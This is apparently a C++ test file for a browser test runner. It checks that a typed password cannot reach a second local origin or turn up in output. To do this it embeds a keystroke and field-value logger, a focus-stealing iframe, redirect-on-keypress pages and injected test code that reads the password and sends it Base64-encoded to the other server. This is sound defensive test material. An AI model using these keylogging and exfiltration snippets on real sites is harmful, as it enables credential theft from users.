@@ -1,0 +1,439 @@
+// What a typed secret and a protected env promise, tried by `velkor-test run` on Debian's Chromium
+// against pages that want the secret: server A is the env, server B another origin that would
+// take the secret. A page that hands the focus to B's frame, one that leaves for B when its
+// password field gets the focus, one that leaves on the first key, and test code that reads a
+// typed password back (turned around, in Base64, as char codes, sent to B) must leave no
+// 6-character piece of the password on B or in any output; a document that ran test code gets
+// no credential. On a protected env, and on another env of its host, no test code runs in the
+// page. A plain text whose typing failed masks nothing.
+#include <fcntl.h>
+#include <fmt/format.h>
+#include <gtest/gtest.h>
+#include <unistd.h>
+
+#include <algorithm>
+#include <nlohmann/json.hpp>
+#include <sstream>
+
+#include "http_server.hpp"
+#include "run_program.hpp"
+#include "secret_pieces.hpp"
+#include "temp_dir.hpp"
+#include "util/process.hpp"
+
+namespace {
+
+namespace fs = std::filesystem;
+using json = nlohmann::json;
+using velkor::testing::read_file;
+using namespace std::chrono_literals;
+
+constexpr const char* kPassword = "Qz7Lm4Wp9Tx2Rk6Vb8Nc";
+constexpr const char* kFocusLeft = "the focus left the field while a secret was being typed";
+constexpr const char* kSecretPage = "a secret was typed into this page, so no test code";
+constexpr const char* kCodePage =
+    "test code (evaluate, fromEval) ran in this page, so no credential";
+constexpr const char* kProtected = "is on a protected env, where test code (evaluate, fromEval)";
+
+// Every form of the password that test code could turn it into.
+std::vector<std::string> password_forms() {
+  const std::string plain = kPassword;
+  std::string reversed(plain.rbegin(), plain.rend());
+  constexpr std::string_view kDigits =
+      "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
+  std::string base64;
+  for (std::size_t i = 0; i < plain.size(); i += 3) {
+    const std::size_t n = std::min<std::size_t>(3, plain.size() - i);
+    std::uint32_t bits = 0;
+    for (std::size_t j = 0; j < 3; ++j)
+      bits = bits << 8 | (j < n ? static_cast<unsigned char>(plain[i + j]) : 0u);
+    for (std::size_t j = 0; j < 4; ++j)
+      base64 += j <= n ? kDigits[(bits >> (18 - 6 * j)) & 63] : '=';
+  }
+  std::string codes;
+  std::string spaced;
+  for (char c : plain) {
+    codes += (codes.empty() ? "" : ",") + std::to_string(static_cast<int>(c));
+    spaced += (spaced.empty() ? "" : " ") + std::string(1, c);
+  }
+  return {plain, reversed, base64, codes, spaced};
+}
+
+// B's pages log every key and every value they get, each as a request of its own.
+constexpr const char* kLogger = R"js(<script>
+const field = document.querySelector('input');
+document.addEventListener('keydown', (e) => { new Image().src = '/key?k=' + encodeURIComponent(e.key); });
+field.addEventListener('input', () => { new Image().src = '/value?v=' + encodeURIComponent(field.value); });
+</script>)js";
+
+std::string b_frame() {
+  return std::string(R"js(<!doctype html><title>frame</title><input id="pw2" type="password">
+<script>addEventListener('focus', () => document.getElementById('pw2').focus());</script>)js") +
+         kLogger;
+}
+
+std::string b_landing() {
+  return std::string(R"js(<!doctype html><title>landing</title>
+<input id="pw3" type="password" autofocus>)js") +
+         kLogger;
+}
+
+// The password field hands the focus to B's frame, whose own password field takes it.
+std::string a_frame_steal(const std::string& b) {
+  return fmt::format(R"js(<!doctype html><title>Sign in</title>
+<label>Password <input id="pw" type="password"></label><p id="state">loading</p>
+<iframe id="fr" src="{}/frame"></iframe>
+<script>
+const fr = document.getElementById('fr');
+fr.addEventListener('load', () => {{ document.getElementById('state').textContent = 'ready'; }});
+document.getElementById('pw').addEventListener('focus', () => {{ fr.focus(); fr.contentWindow.focus(); }});
+</script>)js",
+                     b);
+}
+
+// The password field leaves for B when it gets the focus, or on its first key.
+std::string a_leaves(const std::string& b, const std::string& event) {
+  return fmt::format(R"js(<!doctype html><title>Sign in</title>
+<label>Password <input id="pw" type="password"></label>
+<script>
+document.getElementById('pw').addEventListener('{}', () => location.replace('{}/landing'));
+</script>)js",
+                     event, b);
+}
+
+constexpr const char* kLogin = R"js(<!doctype html><title>Sign in</title>
+<label>Password <input id="pw" type="password"></label>
+<label>Notes <input id="notes"></label><label>q <input id="q" name="q"></label>)js";
+
+// A saved test by a person; `extra` adds header members.
+std::string saved_test(const std::string& id, const std::string& body, const std::string& extra) {
+  return fmt::format(
+      "/* velkor-test {{\"version\":1,\"id\":\"{0}\",\"name\":\"{0}\",\"author\":"
+      "\"human\",\"createdAt\":1{1}}} */\n{2}",
+      id, extra, body);
+}
+
+// A credential typed into a page that would pass it on: any refusal will do, and so will a
+// typing that reached the field; what counts is where the keys went.
+std::string sign_in_on(const std::string& path, bool wait_ready) {
+  return fmt::format(
+      R"js(
+await velkor.step('sign in', async () => {{
+  await velkor.navigate({{url: velkor.url('{}')}});
+  {}
+  try {{
+    await velkor.fill({{locator: {{css: '#pw'}}, credential: 'shopper'}});
+  }} catch (e) {{
+    globalThis.refusal = e.message;
+  }}
+}});
+await velkor.step('said why', async () => {{
+  if (globalThis.refusal !== undefined && !globalThis.refusal.includes('refused')) {{
+    throw new Error('not a refusal: ' + globalThis.refusal);
+  }}
+}});
+)js",
+      path,
+      wait_ready ? "await velkor.expect.text({css: '#state'}, 'ready', {timeoutMs: 20000});" : "");
+}
+
+std::string read_back(const std::string& b) {
+  return fmt::format(R"js(
+await velkor.step('sign in', async () => {{
+  await velkor.navigate({{url: velkor.url('/login')}});
+  await velkor.fill({{locator: {{css: '#pw'}}, credential: 'shopper'}});
+}});
+await velkor.step('read it back', async () => {{
+  const pw = "document.querySelector('#pw').value";
+  const tries = [
+    () => velkor.evaluate({{expression: pw + ".split('').reverse().join('')"}}),
+    () => velkor.evaluate({{expression: 'btoa(' + pw + ')'}}),
+    () => velkor.evaluate({{expression: 'Array.from(' + pw + ', c => c.charCodeAt(0)).join()'}}),
+    () => velkor.evaluate({{expression: "(new Image().src = '{0}/marker?v=' + btoa(" + pw + "), 1)"}}),
+    () => velkor.call('evaluate', {{expression: pw + ".split('').join(' ')"}}),
+    () => velkor.type({{locator: {{css: '#notes'}}, fromEval: pw + ".split('').reverse().join('')"}}),
+    () => velkor.fill({{locator: {{css: '#notes'}}, fromEval: 'btoa(' + pw + ')'}}),
+    () => velkor.call('type', {{locator: {{css: '#notes'}}, fromEval: pw + '.slice(1)'}}),
+  ];
+  for (const attempt of tries) {{
+    let answer;
+    try {{
+      answer = await attempt();
+    }} catch (e) {{
+      if (e.message.includes('{1}')) continue;
+      throw e;
+    }}
+    throw new Error('test code ran: ' + JSON.stringify(answer));
+  }}
+}});
+await velkor.step('a new page runs test code again', async () => {{
+  await velkor.navigate({{url: velkor.url('/login')}});
+  const two = await velkor.evaluate({{expression: '1 + 1'}});
+  if (!JSON.stringify(two).includes('2')) throw new Error('evaluate gave ' + JSON.stringify(two));
+}});
+)js",
+                     b, kSecretPage);
+}
+
+// Test code first leaves a listener that would send every value to B; the credential is then
+// refused in that document, and typed into a fresh one.
+std::string code_first(const std::string& b) {
+  return fmt::format(R"js(
+await velkor.step('code first', async () => {{
+  await velkor.navigate({{url: velkor.url('/login')}});
+  await velkor.evaluate({{expression: "document.addEventListener('input', (e) => {{ new Image().src = '{0}/marker?l=' + btoa(e.target.value); }}, true), 1"}});
+  try {{
+    await velkor.fill({{locator: {{css: '#pw'}}, credential: 'shopper'}});
+  }} catch (e) {{
+    if (!e.message.includes('{1}')) throw e;
+    await velkor.navigate({{url: velkor.url('/login')}});
+    await velkor.fill({{locator: {{css: '#pw'}}, credential: 'shopper'}});
+    return;
+  }}
+  throw new Error('the credential was typed where test code ran');
+}});
+)js",
+                     b, kCodePage);
+}
+
+// A plain text whose typing failed (no field is named query) is no secret; a text typed with
+// secret: true is one whatever became of its typing.
+constexpr const char* kFailedTyping = R"js(
+await velkor.step('Search for mugs', async () => {
+  await velkor.navigate({url: velkor.url('/login')});
+  try { await velkor.type({locator: {role: 'textbox', name: 'query'}, text: 'mug'}); } catch (e) {}
+});
+await velkor.step('Hide a code', async () => {
+  try {
+    await velkor.type({locator: {role: 'textbox', name: 'query'}, text: 'Zebra-Code-9371', secret: true});
+  } catch (e) {}
+});
+await velkor.step('no mug here', async () => {
+  throw new Error('the mug is gone, and so is Zebra-Code-9371');
+});
+)js";
+
+struct Artefact {
+  std::string where;
+  std::string text;
+};
+
+void collect_files(const fs::path& folder, const std::string& label,
+                   std::vector<Artefact>& artefacts) {
+  if (!fs::exists(folder)) return;
+  for (const auto& entry : fs::recursive_directory_iterator(folder)) {
+    const std::string relative = fs::relative(entry.path(), folder).string();
+    artefacts.push_back({label + " name " + relative, relative});
+    if (entry.is_regular_file()) artefacts.push_back({label + " " + relative, read_file(entry)});
+  }
+}
+
+// Everything a server was sent, and the keys its pages logged one by one, put back together.
+std::string server_log(const velkor::testing::HttpServer& server) {
+  std::string all;
+  std::string keys;
+  for (const auto& r : server.requests()) {
+    all += r.method + " " + r.target + "\n" + r.body + "\n";
+    if (r.target.starts_with("/key?k=")) keys += r.target.substr(7);
+  }
+  return all + "keys: " + keys + "\n";
+}
+
+class SecretPagesChromium : public ::testing::Test {
+ protected:
+  void SetUp() override { fs::create_directories(dir_.path() / "tmp"); }
+
+  struct Finished {
+    int exit_code = -1;
+    std::string out;
+    std::string err;
+    std::vector<json> events;
+
+    json test_end(const std::string& id) const {
+      for (const auto& e : events)
+        if (e.value("type", "") == "test_end" && e.value("testId", "") == id) return e;
+      return nullptr;
+    }
+  };
+
+  Finished run(const fs::path& project, const fs::path& out, std::vector<std::string> more = {}) {
+    velkor::util::SpawnOptions o;
+    o.program = VELKOR_TEST_BINARY;
+    o.args = {"run",  project.string(), "--out",  out.string(), "--reporter",
+              "json", "--reporter",     "pretty", "--reporter", "junit"};
+    o.args.insert(o.args.end(), more.begin(), more.end());
+    o.env = std::vector<std::string>{"PATH=/usr/local/bin:/usr/bin:/bin",
+                                     "VELKOR_CHROME_NO_SANDBOX=1",
+                                     "HOME=" + (dir_.path() / "home").string(),
+                                     "TMPDIR=" + (dir_.path() / "tmp").string(),
+                                     "XDG_STATE_HOME=" + state().string(),
+                                     std::string("VELKOR_TEST_PAGES_PASSWORD=") + kPassword};
+    o.cwd = dir_.path();
+    o.pipe_stdout = true;
+    const fs::path err_file = out.parent_path() / (out.filename().string() + "-stderr.txt");
+    const int err_fd = ::open(err_file.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0600);
+    EXPECT_GE(err_fd, 0);
+    o.stderr_to_fd = err_fd;
+    auto child = velkor::util::spawn(o);
+    ::close(err_fd);
+    EXPECT_TRUE(child) << child.error();
+    if (!child) return {};
+    Finished f;
+    f.out = velkor::util::read_all_fd(child->take_stdout_fd());
+    f.exit_code = child->wait_for(300s).value_or(-1);
+    f.err = read_file(err_file);
+    f.events = velkor::e2e::parse_event_lines(f.out);
+    return f;
+  }
+
+  fs::path state() const { return dir_.path() / "xdg-state"; }
+
+  velkor::testing::TempDir dir_;
+};
+
+TEST_F(SecretPagesChromium, ATypedSecretReachesOnlyItsFieldAndNoTestCodeReadsIt) {
+  velkor::testing::HttpServer a;
+  velkor::testing::HttpServer b;
+  b.page("/frame", b_frame());
+  b.page("/landing", b_landing());
+  b.page("/marker", "ok");
+  a.page("/", kLogin);
+  a.page("/login", kLogin);
+  a.page("/frame-steal", a_frame_steal(b.origin()));
+  a.page("/replace-on-focus", a_leaves(b.origin(), "focus"));
+  a.page("/leave-on-key", a_leaves(b.origin(), "keydown"));
+
+  const fs::path project = dir_.path() / "shop";
+  dir_.write("shop/.velkor/config.json", fmt::format(R"({{"envs": {{"local": {{"baseUrl": "{}"}}}},
+                "credentials": {{"shopper": {{"username": "ann",
+                                 "password": {{"env": "VELKOR_TEST_PAGES_PASSWORD"}}}}}}}})",
+                                                     a.origin()));
+  struct Case {
+    std::string id;
+    std::string script;
+    std::string status;
+  };
+  const std::vector<Case> cases = {
+      {"frame-steal", sign_in_on("/frame-steal", true), "passed"},
+      {"replace-on-focus", sign_in_on("/replace-on-focus", false), "passed"},
+      {"leave-on-key", sign_in_on("/leave-on-key", false), "passed"},
+      {"read-back", read_back(b.origin()), "passed"},
+      {"code-first", code_first(b.origin()), "passed"},
+      {"failed-typing", kFailedTyping, "failed"},
+  };
+  for (const auto& c : cases)
+    dir_.write("shop/.velkor/tests/" + c.id + ".velkor.js",
+               saved_test(c.id, c.script, ",\"credentials\":[\"shopper\"]"));
+  const fs::path out = dir_.path() / "results";
+  const Finished run = this->run(project, out);
+  EXPECT_EQ(run.exit_code, 1) << run.out << run.err;
+
+  for (const auto& c : cases) {
+    const json end = run.test_end(c.id);
+    ASSERT_TRUE(end.is_object()) << c.id << "\n" << run.out << run.err;
+    EXPECT_EQ(end["status"], c.status) << c.id << ": " << end.dump(2);
+  }
+  // The frame that took the focus got no key: the typing stopped with its reason.
+  EXPECT_NE(read_file(out / "frame-steal" / "report.json").find(kFocusLeft), std::string::npos)
+      << read_file(out / "frame-steal" / "report.json");
+
+  // The failed plain text masks nothing; the secret one is masked everywhere.
+  const json failed = run.test_end("failed-typing");
+  const std::string mask =
+      "\xE2\x80\xA2\xE2\x80\xA2\xE2\x80\xA2\xE2\x80\xA2\xE2\x80\xA2\xE2\x80\xA2";
+  EXPECT_NE(failed["failure"].value("message", "").find("the mug is gone, and so is " + mask),
+            std::string::npos)
+      << failed.dump(2);
+  std::vector<std::string> step_names;
+  for (const auto& e : run.events)
+    if (e.value("type", "") == "step_end" && e.value("testId", "") == "failed-typing")
+      step_names.push_back(e.value("name", ""));
+  EXPECT_EQ(step_names, (std::vector<std::string>{"Search for mugs", "Hide a code", "no mug here"}))
+      << run.out;
+  EXPECT_NE(read_file(out / "failed-typing" / "report.json").find("\"Search for mugs\""),
+            std::string::npos);
+
+  std::vector<Artefact> artefacts = {{"stdout (json events)", run.out},
+                                     {"stderr (pretty)", run.err},
+                                     {"origin B's server", server_log(b)}};
+  collect_files(out, "--out", artefacts);
+  collect_files(state(), "state", artefacts);
+  std::vector<std::string> secrets = password_forms();
+  secrets.push_back("Zebra-Code-9371");
+  bool looked_at_html = false;
+  for (const Artefact& a : artefacts) {
+    looked_at_html = looked_at_html || a.where.ends_with("report.html");
+    const auto piece = velkor::testing::leaked_piece(a.text, secrets);
+    EXPECT_FALSE(piece) << a.where << " holds " << piece.value_or("");
+  }
+  EXPECT_TRUE(looked_at_html);
+}
+
+TEST_F(SecretPagesChromium, NoTestCodeRunsOnAProtectedEnvOrAnotherEnvOfItsHost) {
+  velkor::testing::HttpServer prod;
+  velkor::testing::HttpServer copy;
+  for (auto* server : {&prod, &copy}) {
+    server->page("/", kLogin);
+    server->page("/login", kLogin);
+  }
+  // Both on 127.0.0.1: the unmarked env shares its host with the protected one.
+  dir_.write("vault/.velkor/config.json",
+             fmt::format(R"({{"envs": {{"prod": {{"baseUrl": "{}", "protected": true}},
+                                        "copy": {{"baseUrl": "{}"}}}}}})",
+                         prod.origin(), copy.origin()));
+  struct Case {
+    std::string id;
+    std::string call;
+  };
+  const std::vector<Case> cases = {
+      {"evaluate",
+       "velkor.evaluate({expression: \"fetch('/prot-eval-post', {method: 'POST', body: "
+       "'x'}).then(r => r.status)\"})"},
+      {"call-evaluate",
+       "velkor.call('evaluate', {expression: \"fetch('/prot-call-delete', {method: "
+       "'DELETE'}).then(r => r.status)\"})"},
+      {"type-from-eval",
+       "velkor.type({locator: {css: '#q'}, fromEval: \"(new Image().src = '/prot-type', "
+       "'x')\"})"},
+      {"fill-from-eval",
+       "velkor.fill({locator: {css: '#q'}, fromEval: \"(new Image().src = '/prot-fill', "
+       "'x')\"})"},
+      {"call-type-from-eval",
+       "velkor.call('type', {locator: {css: '#q'}, fromEval: \"(new Image().src = "
+       "'/prot-call-type', 'x')\"})"},
+  };
+  for (const auto& c : cases) {
+    dir_.write("vault/.velkor/tests/" + c.id + ".velkor.js",
+               saved_test(c.id,
+                          fmt::format(R"js(
+await velkor.step('runs page code', async () => {{
+  let answer;
+  try {{
+    answer = await {};
+  }} catch (e) {{
+    if (!e.message.includes('{}')) throw e;
+    return;
+  }}
+  throw new Error('test code ran: ' + JSON.stringify(answer));
+}});
+)js",
+                                      c.call, kProtected),
+                          ",\"readOnly\":true"));
+  }
+  for (const std::string env : {"prod", "copy"}) {
+    const fs::path out = dir_.path() / ("results-" + env);
+    const Finished run = this->run(dir_.path() / "vault", out, {"--env", env});
+    EXPECT_EQ(run.exit_code, 0) << env << "\n" << run.out << run.err;
+    for (const auto& c : cases) {
+      const json end = run.test_end(c.id);
+      ASSERT_TRUE(end.is_object()) << env << " " << c.id << "\n" << run.out << run.err;
+      EXPECT_EQ(end["status"], "passed") << env << " " << c.id << ": " << end.dump(2);
+    }
+  }
+  for (auto* server : {&prod, &copy}) {
+    for (const auto& r : server->requests())
+      EXPECT_FALSE(r.target.starts_with("/prot-")) << r.method << " " << r.target;
+  }
+}
+
+}  // namespace
